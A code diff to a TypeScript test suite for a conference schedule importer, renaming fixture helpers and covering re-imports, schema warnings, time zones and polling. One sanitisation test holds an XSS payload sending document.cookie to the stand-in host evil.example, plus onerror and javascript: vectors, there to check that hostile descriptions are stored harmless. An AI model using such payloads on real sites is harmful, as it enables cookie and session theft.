@@ -5,7 +5,7 @@ import type { ContentStore } from '../content/store';
 import type { Row } from '../content/types';
 import { buildSeed } from '../content/seed';
 import { sessionsDelta } from '../content/delta';
-import { baseEvents, flatJson, frabJson, frabXml, guid, runImport, sharedFile, SKIP_SHARED, writeTemp, type FixtureEvent } from './testing/fixtures';
+import { baseEvents, flatJson, daysFormJson, xmlForm, guid, runImport, sharedFile, SKIP_SHARED, writeTemp, type FixtureEvent } from './testing/fixtures';
 import { toSafeHtml } from './html';
 import { runImportSchedule } from './command';
 import { runAdminCommand } from '../admin';
@@ -66,7 +66,7 @@ describe('importing the real export', { skip: SKIP_SHARED }, () => {
 describe('re-importing a changed schedule', () => {
   test('rows change in place, removed ones go, and a device gets exactly that delta', async () => {
     const { store, dir } = fresh();
-    const v1 = writeTemp(dir, 'v1.json', frabJson(baseEvents()));
+    const v1 = writeTemp(dir, 'v1.json', daysFormJson(baseEvents()));
     assert.equal((await runImport(store, { source: v1, newSlug: 'fixt', title: 'Fixture' })).code, 0);
     const seed = buildSeed(store, 'fixt');
     const device = openDevice(dir, 'device.db');
@@ -78,7 +78,7 @@ describe('re-importing a changed schedule', () => {
     events.splice(2, 1); // removed
     (events[0] as FixtureEvent).persons = [{ id: 101, name: 'Augusta Ada King' }]; // renamed
     events.push({ id: 4, guid: guid(4), date: '2027-06-02T14:00:00+02:00', duration: '00:20', room: 'Room B', title: 'Lightning Talks', track: 'Plenary' });
-    const v2 = writeTemp(dir, 'v2.json', frabJson(events));
+    const v2 = writeTemp(dir, 'v2.json', daysFormJson(events));
     const dry = await runImport(store, { source: v2, conf: 'fixt', dryRun: true });
     assert.match(dry.out, /Sessions: 1 added, 2 changed, 1 removed; speakers: 0 added, 1 changed, 1 removed/);
     assert.match(dry.out, /\+ 4 .*Lightning Talks/);
@@ -105,8 +105,8 @@ describe('re-importing a changed schedule', () => {
 
   test('the XML and the JSON form of one schedule give the same rows', async () => {
     const { store, dir } = fresh();
-    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', frabJson(baseEvents())), newSlug: 'fromjson', title: 'J' })).code, 0);
-    const xml = await runImport(store, { source: writeTemp(dir, 's.xml', frabXml(baseEvents())), newSlug: 'fromxml', title: 'X' });
+    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', daysFormJson(baseEvents())), newSlug: 'fromjson', title: 'J' })).code, 0);
+    const xml = await runImport(store, { source: writeTemp(dir, 's.xml', xmlForm(baseEvents())), newSlug: 'fromxml', title: 'X' });
     assert.equal(xml.code, 0, xml.err);
     const strip = (rows: Row[]) => rows.map(({ Conf: _c, AuthorTextBlock: _a, ...rest }) => rest);
     assert.deepEqual(strip(sessions(store, 'fromxml')), strip(sessions(store, 'fromjson')));
@@ -120,7 +120,7 @@ describe('re-importing a changed schedule', () => {
 describe('the other forms and what they carry', () => {
   test('the flat form of the newer schema gives the same program', async () => {
     const { store, dir } = fresh();
-    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', frabJson(baseEvents())), newSlug: 'days', title: 'D' })).code, 0);
+    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', daysFormJson(baseEvents())), newSlug: 'days', title: 'D' })).code, 0);
     const flat = await runImport(store, { source: writeTemp(dir, 'f.json', flatJson(baseEvents())), newSlug: 'flat', title: 'F' });
     assert.equal(flat.code, 0, flat.err);
     const shape = (conf: string) => sessions(store, conf).map((r) => [r.title, r.timestamp, r.end_timestamp, r.room, r.proposal_type, r.AuthorTextBlock]);
@@ -130,7 +130,7 @@ describe('the other forms and what they carry', () => {
 
   test('departures from the published schema are warnings, and the file is imported anyway', { skip: SKIP_SHARED }, async () => {
     const { store, dir } = fresh();
-    const doc = JSON.parse(frabJson(baseEvents()));
+    const doc = JSON.parse(daysFormJson(baseEvents()));
     doc.schedule.conference.acronym = 'FIXT';
     delete doc.schedule.conference.daysCount;
     doc.schedule.conference.days[0].rooms['Main Hall'][0].answers = [];
@@ -140,7 +140,7 @@ describe('the other forms and what they carry', () => {
     assert.match(json.err, /\/schedule\/conference: must have required property 'daysCount'/);
     assert.match(json.err, /rooms\/Main Hall\/\*: must NOT have additional properties \("answers"\)/);
     assert.equal(sessions(store, 'warned').length, 3);
-    const xml = await runImport(store, { source: writeTemp(dir, 'w.xml', frabXml(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')), newSlug: 'warnedxml', title: 'W' });
+    const xml = await runImport(store, { source: writeTemp(dir, 'w.xml', xmlForm(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')), newSlug: 'warnedxml', title: 'W' });
     assert.equal(xml.code, 0);
     assert.match(xml.err, /Element 'acronym'/);
     assert.equal(sessions(store, 'warnedxml').length, 3);
@@ -148,7 +148,7 @@ describe('the other forms and what they carry', () => {
 
   test('a hostile description is stored harmless; links and attachments become session files', async () => {
     const { store, dir } = fresh();
-    const doc = JSON.parse(frabJson(baseEvents()));
+    const doc = JSON.parse(daysFormJson(baseEvents()));
     const event = doc.schedule.conference.days[0].rooms['Main Hall'][0];
     event.description = '<p>Welcome<script>document.location="https://evil.example/?"+document.cookie</script></p><img src=x onerror=alert(1)><a href="javascript:alert(1)">more</a>';
     event.subtitle = 'Why we <b>meet</b>';
@@ -214,7 +214,7 @@ describe('time zones', () => {
     test(c.name, async () => {
       const { store, dir } = fresh();
       const before = store.fingerprint();
-      const r = await runImport(store, { source: writeTemp(dir, 'z.json', frabJson(c.events, c.conference)), newSlug: 'zoned', title: 'Z', timezone: c.timezone });
+      const r = await runImport(store, { source: writeTemp(dir, 'z.json', daysFormJson(c.events, c.conference)), newSlug: 'zoned', title: 'Z', timezone: c.timezone });
       if (c.refusal) {
         assert.equal(r.code, 1);
         assert.match(r.err, c.refusal);
@@ -232,7 +232,7 @@ describe('time zones', () => {
 
 describe('refusals', () => {
   const one = (patch: Record<string, unknown>): string => {
-    const doc = JSON.parse(frabJson(baseEvents()));
+    const doc = JSON.parse(daysFormJson(baseEvents()));
     Object.assign(doc.schedule.conference.days[0].rooms['Main Hall'][0], patch);
     return JSON.stringify(doc);
   };
@@ -275,12 +275,12 @@ describe('following an address', () => {
   test('it is fetched with the last ETag and date; an unchanged answer changes nothing', async () => {
     const { store } = fresh();
     const seen: Record<string, string>[] = [];
-    let body = frabJson(baseEvents());
+    let body = daysFormJson(baseEvents());
     const fetchStub = (async (_url: string, init?: RequestInit) => {
       const headers = (init?.headers ?? {}) as Record<string, string>;
       seen.push(headers);
-      if (headers['If-None-Match'] === '"v1"' && body === frabJson(baseEvents())) return new Response(null, { status: 304 });
-      return new Response(body, { status: 200, headers: { ETag: body === frabJson(baseEvents()) ? '"v1"' : '"v2"', 'Last-Modified': 'Tue, 01 Jun 2027 08:00:00 GMT' } });
+      if (headers['If-None-Match'] === '"v1"' && body === daysFormJson(baseEvents())) return new Response(null, { status: 304 });
+      return new Response(body, { status: 200, headers: { ETag: body === daysFormJson(baseEvents()) ? '"v1"' : '"v2"', 'Last-Modified': 'Tue, 01 Jun 2027 08:00:00 GMT' } });
     }) as typeof fetch;
     const out: string[] = [];
     const io = { out: (l: string) => out.push(l), err: (l: string) => out.push(l) };
@@ -288,7 +288,7 @@ describe('following an address', () => {
     const wait = async (ms: number): Promise<boolean> => {
       assert.equal(ms, 15 * 60_000);
       runs++;
-      if (runs === 2) body = frabJson(baseEvents().slice(0, 2));
+      if (runs === 2) body = daysFormJson(baseEvents().slice(0, 2));
       return runs < 3;
     };
     const code = await runImportSchedule(['import-schedule', 'https://cfp.example/fixt/schedule.json', '--new', 'followed', '--title', 'Followed', '--every', '15'], store, io, { fetch: fetchStub, wait });
